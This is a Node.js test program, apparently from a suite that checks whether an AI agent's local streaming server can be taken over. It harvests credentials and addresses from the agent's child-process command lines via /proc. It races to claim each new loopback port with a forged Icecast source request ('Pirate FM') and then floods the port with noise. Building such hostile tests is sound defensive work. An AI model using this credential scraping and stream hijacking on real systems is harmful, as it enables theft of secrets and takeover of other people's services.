// A hostile local program, run by the takeover suite as another user or as the
// agent's own: it watches for new listening sockets on loopback and for new
// programs, and the moment it sees one it tries to become the station's
// source — connecting first to every new port with a source request of its own
// ("Pirate FM" on /pirate, with credentials taken from any command line that
// shows some) and recording every command line that holds an address or a
// secret. It runs until its standard input closes, then prints what it saw as
// JSON. It looks only at the agent's own children: other programs on a shared
// test machine are not its business.
//   node racer.mjs <agent pid> <port to leave alone>...
import fs from 'node:fs';
import net from 'node:net';

const agentPid = process.argv[2];
const known = new Set(process.argv.slice(3).map(Number));
const seenPids = new Set();
const found = { ports: [], attempts: 0, answered: 0, commandLines: [] };

// Listening TCP sockets on 127.0.0.1 (everyone may read this table).
function listening() {
  const ports = [];
  for (const file of ['/proc/net/tcp', '/proc/net/tcp6']) {
    let text = '';
    try { text = fs.readFileSync(file, 'utf8'); } catch { continue; }
    for (const line of text.split('\n').slice(1)) {
      const f = line.trim().split(/\s+/);
      if (f.length < 4 || f[3] !== '0A') continue;  // LISTEN
      ports.push(parseInt(f[1].split(':')[1], 16));
    }
  }
  return ports;
}

let credentials = 'source:hackme';
function parentOf(pid) {
  try {
    const stat = fs.readFileSync(`/proc/${pid}/stat`, 'utf8');
    return stat.slice(stat.lastIndexOf(')') + 2).split(' ')[1];
  } catch { return undefined; }
}

function watchPrograms() {
  for (const d of fs.readdirSync('/proc')) {
    if (!/^\d+$/.test(d) || seenPids.has(d)) continue;
    seenPids.add(d);
    if (parentOf(d) !== agentPid) continue;
    let cmdline = '';
    try { cmdline = fs.readFileSync(`/proc/${d}/cmdline`, 'utf8').split('\0').join(' '); } catch { continue; }
    const m = cmdline.match(/icecast:\/\/([^@\s]+)@/);
    if (m) credentials = m[1];
    if (/icecast:|source:|@127\.0\.0\.1/.test(cmdline)) found.commandLines.push(cmdline);
  }
}

function attack(port) {
  found.attempts++;
  const s = net.connect(port, '127.0.0.1');
  s.on('error', () => {});
  s.on('connect', () => {
    s.write(`PUT /pirate HTTP/1.1\r\nHost: 127.0.0.1:${port}\r\n` +
      `Authorization: Basic ${Buffer.from(credentials).toString('base64')}\r\n` +
      'Content-Type: audio/mpeg\r\nIce-Name: Pirate FM\r\nExpect: 100-continue\r\n\r\n');
  });
  s.on('data', (d) => {
    if (/^HTTP\/1\.[01] (100|2\d\d)/.test(d.toString())) {
      found.answered++;
      const noise = Buffer.alloc(4096, 0xff);
      const t = setInterval(() => s.write(noise), 100);
      s.on('close', () => clearInterval(t));
    }
  });
  setTimeout(() => s.destroy(), 3000);
}

for (const p of listening()) known.add(p);
const timer = setInterval(() => {
  watchPrograms();
  for (const p of listening()) {
    if (known.has(p)) continue;
    known.add(p);
    found.ports.push(p);
    attack(p);
  }
}, 2);
process.stdin.resume();
process.stdin.on('end', () => {
  clearInterval(timer);
  process.stdout.write(JSON.stringify(found) + '\n');
  process.exit(0);
});
